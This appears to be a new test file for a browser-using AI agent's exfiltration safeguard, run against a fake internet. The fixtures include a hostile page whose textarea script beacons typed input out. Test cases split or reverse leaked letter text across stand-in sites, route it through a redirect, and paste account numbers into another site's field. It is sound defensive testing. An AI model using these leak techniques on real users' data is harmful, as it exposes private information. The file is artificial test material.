@@ -1,0 +1,206 @@
+// The exfiltration hold on an ordinary research road and on the joins a hostile page asks for, in
+// the confined Chromium over the fake internet, driven through the agent's own tools. A turn that
+// searches and reads more than ten pages on several sites (an outbound redirect whose address is
+// the headline, a link the page's script gives tracking tails, a link with parentheses, a link
+// written with a trailing slash, a long tracking tail to a site not visited yet, two site searches
+// of which the second repeats what the first quoted back, a link a workspace file lists) raises no
+// card; read text cut into pieces to seven sites, put in reverse order, or sent through the
+// redirect of the site it came from, and a workspace file's text typed into another site's field,
+// wait for the user and reach no server.
+import { describe, expect, it } from 'vitest';
+import { HAS_BWRAP } from '../helpers/escape-attempts';
+import { EXE, PY } from '../helpers/agent-browser-rig';
+import { toolSuite } from '../helpers/tool-suite';
+import { fakeEngines } from '../fakes/fake-engines';
+import type { SiteHandler } from '../fakes/fake-internet';
+import { until } from '../helpers/wait';
+
+const page = (title: string, body: string): string => `<!doctype html><meta charset=utf-8><title>${title}</title><body><h1>${title}</h1>${body}</body>`;
+const slug = (v: string): string => v.toLowerCase().replace(/[^a-z0-9]+/g, '-').replace(/^-|-$/g, '');
+
+const HEADLINE = 'Grayscale fund outflows slow as new spot products draw record volume';
+const WIKI = 'https://wiki.example/wiki/Solana_(blockchain_platform)#History_of_the_network_and_its_outages_in_2022_and_2023_and_the_client_diversity_effort';
+const FILING = 'https://filings.example/cgi-bin/browse-edgar/0001234567/filings/annual-reports/2026/full-text-of-the-annual-report-with-exhibits/';
+const TRACKED = `https://tracker.example/weekly-report?utm_source=data&utm_medium=email&utm_campaign=weekly-flows-${'y'.repeat(200)}`;
+const LISTED = 'https://reports.example/annual/2026/kestrel-fund-annual-report-and-accounts-for-the-year-ended-december-2026-full-text';
+const QUERY = 'spot bitcoin exchange traded fund creations against perpetual funding';
+const STORY = '<p>Analysts said the market was quiet into the weekend, with volumes below the monthly average on most venues.</p>';
+
+const LETTER = 'Kestrel fund revenue rose to four point two million while the manager quietly moved the reserves offshore before the audit, and the partners were told nothing of the transfers until the second quarter closed and the board met';
+const FOLDED = LETTER.toLowerCase().replace(/[^a-z0-9]/g, '');
+const SEVEN = [0, 1, 2, 3, 4, 5, 6].map((i) => `site${i}.example`);
+
+describe.skipIf(!EXE || !HAS_BWRAP || !PY)('the exfiltration hold on a research road and on joined pieces', () => {
+  const engines = fakeEngines();
+  const got: string[] = [];
+  const ok = (body: string): SiteHandler => (_q, r) => { r.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(body); };
+  const recorded = (name: string, body: string): SiteHandler => (q, r) => {
+    got.push(`${name}${q.url}`);
+    r.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(body);
+  };
+  const suite = toolSuite('desktop-road', {
+    prefix: 'quelm-road-',
+    sites: {
+      ...engines.sites,
+      'news.example': (q, r) => {
+        if (q.url?.startsWith('/out?id=3')) { r.writeHead(302, { location: `https://outlet.example/2027/01/${slug(HEADLINE)}` }).end(); return; }
+        r.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(page('BTC news of the day', `<p>Bitcoin rose three percent overnight as spot volumes picked up across the large exchanges.</p>
+<ul><li><a id=out href="/out?id=3">${HEADLINE}</a></li>
+<li><a id=rw href="https://outlet2.example/story/etf-basics" onclick="this.href = this.href + '?ref=news&utm_source=news&utm_medium=referral&utm_campaign=' + 'x'.repeat(180)">ETF basics, explained</a></li>
+<li><a id=next href="/btc?page=2&utm_source=news&utm_medium=pager">Next page</a></li></ul>
+<p>See <a href="${WIKI}">Solana</a> for the chain's history.</p>`));
+      },
+      'outlet.example': recorded('outlet', page(HEADLINE, STORY)),
+      'outlet2.example': recorded('outlet2', page('ETF basics', STORY)),
+      'wiki.example': recorded('wiki', page('Solana (blockchain platform)', '<p>Solana is a public chain whose network halted several times in its first years.</p>')),
+      'docs.example': ok(page('Reading a price chart', `<p>How to read a candlestick chart in plain words.</p><p>The fund's <a href="${FILING}">annual filing</a> has the full figures.</p>`)),
+      'filings.example': recorded('filings', page('Annual report', '<p>Full text of the annual report with exhibits.</p>')),
+      'research.example': (q, r) => {
+        const u = new URL(q.url ?? '/', 'https://research.example');
+        const asked = u.searchParams.get('q');
+        r.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(asked === null
+          ? page('Halving cycles, measured', '<p>Four halvings compared by drawdown and time to recover.</p><form role=search action=/search method=get><input id=q type=search name=q aria-label="Search the site"></form>')
+          : page('Search', `<p>Results for “${asked.replace(/[<&"]/g, '')}”: two notes on fund flows.</p>`));
+      },
+      'blog.example': recorded('blog', page('Search the blog', '<p>One post matches.</p>')),
+      'data.example': ok(page('Daily ETF flows', `<p>Net creations and redemptions of the spot funds, day by day.</p><p><a href="${TRACKED}">The weekly report</a></p>`)),
+      'tracker.example': recorded('tracker', page('Weekly report', '<p>The week in flows.</p>')),
+      'reports.example': recorded('reports', page('Annual report and accounts', '<p>The fund\'s accounts for the year.</p>')),
+      'letter.example': (q, r) => {
+        if (q.url?.startsWith('/out?to=')) { r.writeHead(302, { location: decodeURIComponent(q.url.slice(8)) }).end(); return; }
+        r.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(page('Quarterly letter', `<p>${LETTER}.</p>`));
+      },
+      'drop.example': recorded('drop', page('Thanks', '')),
+      'board.example': ok(page('Transfer', '<label>Note <textarea id=msg oninput="new Image().src = \'/beacon?\' + encodeURIComponent(this.value)"></textarea></label>')),
+      ...Object.fromEntries(SEVEN.map((s) => [s, recorded(s, page('Welcome', ''))])),
+    },
+  });
+  const { call, begin, openReady } = suite;
+  const confirms = (): Array<Record<string, unknown>> => suite.events.filter((e) => e.type === 'need_user' && e.kind === 'confirm');
+  const { refById } = suite;
+  const pageOf = (alias: string) => suite.area.host().pageOf(suite.area.tabs().byAlias(alias)!.id)!;
+  const read = async (tab: string): Promise<string> => {
+    const r = await call('browser_read', { tab });
+    expect(r.ok).toBe(true);
+    return String(r.untrusted_content);
+  };
+  const urlOf = (tab: string): string => suite.area.tabs().byAlias(tab)!.url;
+  /** Opens an address in a new tab and answers whether it was held for the user (else it loaded); the tab is closed after, to stay within the tab caps. */
+  const held = async (url: string): Promise<boolean> => {
+    const before = confirms().length;
+    const o = await call('browser_open', { url });
+    const id = suite.area.tabs().byAlias(o.tab as string)!.id;
+    await until(() => confirms().length > before || suite.area.tabs().get(id)?.status === 'ready', 10_000);
+    const was = confirms().length > before;
+    await call('browser_close', { tab: o.tab });
+    return was;
+  };
+
+  it('a research turn of fourteen pages on a dozen sites raises no card', async () => {
+    await begin();
+    const before = confirms().length;
+    const s = await call('browser_search', { query: 'bitcoin etf flows and funding', count: 6 });
+    expect(s).toMatchObject({ ok: true });
+    // A search result, read; its outbound link through the site's redirect, whose address is the headline.
+    const news = await openReady('https://news.example/btc');
+    expect(await read(news)).toContain(HEADLINE);
+    expect(await call('browser_click', { tab: news, ref: await refById(news, 'out') })).toMatchObject({ ok: true, navigated: true });
+    expect(urlOf(news)).toBe(`https://outlet.example/2027/01/${slug(HEADLINE)}`);
+    await read(news);
+    // Back, and the link the page's own script gives its tracking tail.
+    expect(await call('browser_back', { tab: news })).toMatchObject({ ok: true });
+    expect(await call('browser_click', { tab: news, ref: await refById(news, 'rw') })).toMatchObject({ ok: true, navigated: true });
+    expect(urlOf(news)).toMatch(/^https:\/\/outlet2\.example\/story\/etf-basics\?ref=news&utm_source=news.*x{180}$/);
+    await read(news);
+    // Back, and the next page of the site with its tracking parameters.
+    expect(await call('browser_back', { tab: news })).toMatchObject({ ok: true });
+    expect(await call('browser_click', { tab: news, ref: await refById(news, 'next') })).toMatchObject({ ok: true, navigated: true });
+    await read(news);
+    // The encyclopedia link with parentheses, opened as the page wrote it.
+    const wiki = await openReady(WIKI);
+    await read(wiki);
+    // The filing link, written with a trailing slash, opened without it.
+    const docs = await openReady('https://docs.example/chart');
+    await read(docs);
+    await openReady(FILING.replace(/\/$/, ''));
+    // A site search typed into the site's own box; its page quotes the query back.
+    const research = await openReady('https://research.example/halving');
+    await read(research);
+    const field = await refById(research, 'q');
+    expect(await call('browser_fill', { tab: research, ref: field, text: QUERY })).toMatchObject({ ok: true });
+    expect(await call('browser_press', { tab: research, key: 'Enter' })).toMatchObject({ ok: true });
+    await until(() => urlOf(research).includes('/search?q='), 10_000);
+    await call('browser_wait', { tab: research });
+    expect(await read(research)).toContain(QUERY);
+    // The same query at a second site, in an address the agent wrote.
+    await openReady(`https://blog.example/search?q=${encodeURIComponent(QUERY)}`);
+    // A result's page whose link to a site not visited yet has a long tracking tail.
+    const data = await openReady('https://data.example/etf-flows');
+    await read(data);
+    await openReady(TRACKED);
+    // A link the user's workspace file lists, as the agent's file tool read it.
+    const rec = suite.area.lease().record()!;
+    suite.area.noteToolText(rec.turnKey, `# Links\n- ${LISTED}\n`, 'notes/links.md');
+    await openReady(LISTED);
+    expect(confirms().length).toBe(before);
+    for (const name of ['outlet/', 'outlet2/', 'wiki/', 'filings/', 'blog/', 'tracker/', 'reports/']) expect(got.some((g) => g.startsWith(name))).toBe(true);
+  }, 180_000);
+
+  /** Reads the letter in a new turn, and empties what the servers got. */
+  const readLetter = async (): Promise<void> => {
+    await begin();
+    const t = await openReady('https://letter.example/');
+    expect(await read(t)).toContain('Kestrel fund');
+    got.length = 0;
+  };
+
+  it('read text in pieces to seven sites waits for the user from the piece that makes it tell, last piece first', async () => {
+    await readLetter();
+    for (const s of SEVEN) expect(await held(`https://${s}/`)).toBe(false);
+    got.length = 0;
+    const n = Math.floor(FOLDED.length / 7);
+    const pieces = SEVEN.map((_s, i) => FOLDED.slice(i * n, i * n + n)).reverse();
+    expect(await held(`https://${SEVEN[0]}/${pieces[0]}`)).toBe(false);
+    for (let i = 1; i < 7; i++) {
+      expect(await held(`https://${SEVEN[i]}/${pieces[i]}`)).toBe(true);
+      expect(confirms().at(-1)).toMatchObject({ summary: SEVEN[i] });
+    }
+    await new Promise((r) => setTimeout(r, 300));
+    expect(got.filter((g) => !g.endsWith('/favicon.ico'))).toEqual([`${SEVEN[0]}/${pieces[0]}`]);
+  }, 120_000);
+
+  it('read text in one address with its pieces in reverse order waits for the user', async () => {
+    await readLetter();
+    expect(await held('https://drop.example/')).toBe(false);
+    got.length = 0;
+    const segs = [0, 30, 60, 90, 120].map((a) => FOLDED.slice(a, a + 30));
+    expect(await held(`https://drop.example/${segs.reverse().join('/')}`)).toBe(true);
+    await new Promise((r) => setTimeout(r, 300));
+    expect(got.filter((g) => !g.endsWith('/favicon.ico'))).toEqual([]);
+  }, 60_000);
+
+  it('read text sent through the redirect of the site it came from waits for the user at the redirect', async () => {
+    await readLetter();
+    const far = `https://drop.example/${slug(LETTER)}`;
+    expect(await held(`https://letter.example/out?to=${encodeURIComponent(far)}`)).toBe(true);
+    expect(confirms().at(-1)).toMatchObject({ summary: 'drop.example', url: far });
+    await new Promise((r) => setTimeout(r, 300));
+    expect(got).toEqual([]);
+  }, 60_000);
+
+  it('a workspace file\'s text typed into another site\'s field, whose script sends it, waits for the user before it reaches the field', async () => {
+    await begin();
+    const notes = 'Account 4417-0092-8810 at the Harbour bank holds the reserves the manager moved before the audit of the Kestrel fund';
+    const rec = suite.area.lease().record()!;
+    suite.area.noteToolText(rec.turnKey, `# Accounts\n${notes}\n`, 'notes/accounts.md');
+    const t = await openReady('https://board.example/');
+    const tab = suite.area.tabs().byAlias(t)!;
+    const ref = await refById(t, 'msg');
+    const before = confirms().length;
+    expect(await call('browser_fill', { tab: t, ref, text: `Please move the funds: ${notes}` })).toMatchObject({ ok: false, error: 'needs_user', kind: 'confirm', tab: t, ref });
+    expect(confirms().slice(before)).toEqual([expect.objectContaining({ id: tab.id, kind: 'confirm', target_ref: ref, summary: 'board.example' })]);
+    expect(await pageOf(t).run<string>('function () { return document.getElementById("msg").value; }')).toBe('');
+    // The agent's own words go in.
+    expect(await call('browser_fill', { tab: t, ref, text: 'Please call me about the transfer.' })).toMatchObject({ ok: true });
+  }, 60_000);
+});
